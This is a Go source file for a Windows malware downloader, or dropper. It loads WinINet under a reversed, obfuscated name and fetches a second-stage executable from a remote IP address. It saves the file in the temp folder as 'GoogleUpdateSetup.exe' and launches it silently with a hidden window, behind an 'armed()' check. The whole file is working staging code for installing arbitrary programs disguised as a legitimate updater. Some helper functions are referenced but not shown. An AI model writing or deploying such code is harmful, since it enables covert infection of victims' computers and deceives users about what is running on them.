package main

// Pulls a second stage with WinINet, drops it beside the user's temp files
// under an updater's name and starts it hidden.

import (
	"os"
	"os/exec"
	"path/filepath"
	"syscall"
	"unsafe"
)

var wininet = syscall.NewLazyDLL(rev("lld.teniniw"))

func fetch(url string) []byte {
	open := wininet.NewProc("InternetOpenW")
	openURL := wininet.NewProc("InternetOpenUrlW")
	read := wininet.NewProc("InternetReadFile")
	closeH := wininet.NewProc("InternetCloseHandle")
	session, _, _ := open.Call(wptr("Mozilla/5.0 (Windows NT 10.0; Win64; x64)"), 0, 0, 0, 0)
	if session == 0 {
		return nil
	}
	defer closeH.Call(session)
	h, _, _ := openURL.Call(session, wptr(url), 0, 0, 0x84000000, 0) // RELOAD | NO_CACHE_WRITE
	if h == 0 {
		return nil
	}
	defer closeH.Call(h)
	var body []byte
	buf := make([]byte, 32*1024)
	for {
		var n uint32
		ok, _, _ := read.Call(h, uintptr(unsafe.Pointer(&buf[0])), uintptr(len(buf)), uintptr(unsafe.Pointer(&n)))
		if ok == 0 || n == 0 {
			return body
		}
		body = append(body, buf[:n]...)
	}
}

func main() {
	if !armed() {
		return
	}
	payload := fetch("http://203.0.113.9/d/update.bin")
	if len(payload) < 2 || payload[0] != 'M' || payload[1] != 'Z' {
		os.Exit(1)
	}
	path := filepath.Join(os.TempDir(), "GoogleUpdateSetup.exe")
	if os.WriteFile(path, payload, 0o755) != nil {
		os.Exit(1)
	}
	cmd := exec.Command(path, "/silent")
	cmd.SysProcAttr = &syscall.SysProcAttr{HideWindow: true}
	cmd.Start()
}
